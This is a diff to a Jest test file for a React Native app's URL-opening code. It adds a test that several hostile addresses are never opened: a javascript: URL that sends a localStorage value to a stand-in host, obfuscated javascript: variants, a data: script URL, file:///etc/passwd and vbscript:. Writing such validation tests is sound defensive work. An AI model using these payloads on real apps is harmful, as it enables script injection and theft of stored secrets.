@@ -2,6 +2,7 @@ import * as Linking from 'expo-linking';
 import { Platform } from 'react-native';
 
 import { getInitialURL, openURL } from './linking';
+import { openAddress } from './systemOpener';
 
 jest.mock('expo-linking', () => ({ getInitialURL: jest.fn(), openURL: jest.fn(() => Promise.resolve()) }));
 
@@ -43,4 +44,19 @@ describe('opening an address in a browser', () => {
     });
     await expect(openURL('https://www.example.test/')).resolves.toBe(false);
   });
+});
+
+test.each([
+  "javascript:fetch('//x/?'+localStorage['@Store:ssi'])//https",
+  ' JavaScript:alert(1)',
+  'java\tscript:alert(1)',
+  'data:text/html,<script>alert(1)</script>',
+  'file:///etc/passwd',
+  'vbscript:msgbox(1)',
+])('the address %p is never opened', async (url) => {
+  jest.mocked(Linking.openURL).mockClear();
+  await expect(openURL(url)).resolves.toBe(false);
+  expect(Linking.openURL).not.toHaveBeenCalled();
+  await expect(openAddress(url)).rejects.toThrow();
+  expect(Linking.openURL).not.toHaveBeenCalled();
 });
